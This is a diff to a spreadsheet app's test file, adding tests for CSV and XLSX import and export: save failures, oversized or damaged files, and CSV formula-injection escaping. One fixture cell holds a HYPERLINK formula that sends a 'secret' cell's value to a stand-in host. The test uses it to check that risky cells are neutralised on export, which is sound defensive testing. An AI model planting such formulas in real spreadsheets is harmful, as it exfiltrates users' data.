@@ -1,19 +1,23 @@
 import { cleanup, fireEvent, render, screen } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
-import { listen } from '../../core/lib/events';
+import { listen } from '../../lib/events';
 import { configureItems, getItem, listItems, putItem } from '../../core/records/items';
 import { makeModuleItem } from '../../core/records/moduleItem';
+import { FormulaEvaluator } from '../engine/evaluator';
 import { sheet } from '../engine/testSheets';
 import type { Workbook } from '../engine/workbook';
 import { readSpreadsheetFile, spreadsheetFileText } from './nativeFile';
 import { SheetFileActions } from './SheetFileActions';
 import { openSpreadsheetFile, saveSpreadsheetAs } from './sheetFiles';
+import { dataXlsx } from './testXlsx';
 
 const saved = vi.hoisted(() => [] as { blob: Blob; name: string }[]);
+const failing = vi.hoisted(() => ({ save: false }));
 const chosen = vi.hoisted(() => ({ files: [] as File[] }));
 
 vi.mock('../../core/host/files', () => ({
   saveFile: async (blob: Blob, name: string) => {
+    if (failing.save) throw new Error('The disk is full.');
     saved.push({ blob, name });
   },
 }));
@@ -26,6 +30,7 @@ let alerts: string[];
 beforeEach(() => {
   configureItems({ name: `sheet-files-${crypto.randomUUID()}` });
   saved.length = 0;
+  failing.save = false;
   alerts = [];
   vi.spyOn(window, 'alert').mockImplementation((text) => void alerts.push(String(text)));
 });
@@ -179,6 +184,62 @@ describe('CSV files', () => {
   });
 });
 
+describe('CSV files and other programs', () => {
+  const risky: Workbook = {
+    sheets: [
+      sheet('Dados', {
+        A1: `'=HYPERLINK("http://x.example/?d="&B1;"Clique")`,
+        B1: 'segredo',
+        A2: '="=1+1"',
+        A3: '-5',
+        A4: "'-abc",
+        A5: '@SOMA(1)',
+        A6: "'+1",
+        A7: "''citado",
+        A8: '=-2*3',
+        A9: '=A3&""',
+      }),
+    ],
+    active: 0,
+  };
+
+  it('writes texts that another program would run as formulas behind an apostrophe', async () => {
+    const item = await storedItem('Risco', risky);
+    await saveSpreadsheetAs(item.id, 'csv');
+    const text = new TextDecoder('utf-8', { ignoreBOM: true }).decode(
+      await saved[0]!.blob.arrayBuffer(),
+    );
+    expect(text.slice(1).split('\r\n')).toEqual([
+      `"'=HYPERLINK(""http://x.example/?d=""&B1;""Clique"")";segredo`,
+      "'=1+1;",
+      '-5;',
+      "'-abc;",
+      "'@SOMA(1);",
+      "'+1;",
+      "''citado;",
+      '-6;',
+      "'-5;",
+    ]);
+  });
+
+  it('reads the written file back to the same texts and numbers', async () => {
+    const item = await storedItem('Risco', risky);
+    await saveSpreadsheetAs(item.id, 'csv');
+    const id = await openSpreadsheetFile(fileOf(await saved[0]!.blob.arrayBuffer(), 'risco.csv'));
+    const back = (await getItem(id!))?.data as Workbook;
+    const evaluator = new FormulaEvaluator(back);
+    const before = new FormulaEvaluator(risky);
+    for (let row = 0; row < 9; row += 1)
+      expect([row, evaluator.value(0, row, 0)]).toEqual([row, before.value(0, row, 0)]);
+  });
+
+  it('refuses a one-line file wider than a sheet and says why', async () => {
+    const line = Array.from({ length: 20000 }, (_, i) => String(i)).join(';');
+    expect(await openSpreadsheetFile(fileOf(line, 'largo.csv'))).toBeNull();
+    expect(alerts).toEqual(['Não foi possível abrir “largo.csv”: o arquivo é grande demais.']);
+  });
+});
+
 describe('XLSX files', () => {
   it('saves and opens an XLSX file', async () => {
     const item = await storedItem();
@@ -188,6 +249,27 @@ describe('XLSX files', () => {
     const back = (await getItem(id!))?.data as Workbook;
     expect(back.sheets.map((s) => s.name)).toEqual(['Contas', 'Outra']);
     expect(back.sheets[0]?.cells.B1?.v).toBe('=SUM(B2:B3)');
+  });
+
+  it('opens a file whose merge covers the whole sheet and tells what was left out', async () => {
+    const bytes = await dataXlsx(5, { merges: ['A1:XFD1048576'], listOver: 'A1:XFD1048576' });
+    const id = await openSpreadsheetFile(fileOf(bytes as BlobPart, 'enorme.xlsx'));
+    const back = (await getItem(id!))?.data as Workbook;
+    expect([back.sheets[0]?.merges, back.sheets[0]?.validation?.[0]?.range]).toEqual([
+      [],
+      'A1:C5001',
+    ]);
+    expect(alerts).toEqual([
+      '“enorme.xlsx” foi aberto sem as validações ou mesclagens que passavam do tamanho de uma planilha.',
+    ]);
+  });
+
+  it('says a damaged XLSX file is damaged', async () => {
+    const bytes = await dataXlsx(5);
+    expect(
+      await openSpreadsheetFile(fileOf(bytes.slice(0, 200) as BlobPart, 'metade.xlsx')),
+    ).toBeNull();
+    expect(alerts).toEqual(['Não foi possível abrir “metade.xlsx”: o arquivo está danificado.']);
   });
 
   it('reads a file of any other name as XLSX and fails with the alert', async () => {
@@ -208,6 +290,19 @@ describe('SheetFileActions', () => {
     ]);
     fireEvent.click(screen.getByRole('menuitem', { name: 'Excel (.xlsx)' }));
     await vi.waitFor(() => expect(saved.map((file) => file.name)).toEqual(['Minhas contas.xlsx']));
+  });
+
+  it('says so when saving fails', async () => {
+    const item = await storedItem();
+    failing.save = true;
+    render(<SheetFileActions id={item.id} />);
+    fireEvent.click(screen.getByRole('button', { name: 'Salvar como…' }));
+    fireEvent.click(screen.getByRole('menuitem', { name: 'Excel (.xlsx)' }));
+    await vi.waitFor(() =>
+      expect(alerts).toEqual([
+        'Não foi possível salvar a planilha. Tente de novo ou escolha outro formato.',
+      ]),
+    );
   });
 
   it('opens the chosen file and does nothing when the chooser is cancelled', async () => {
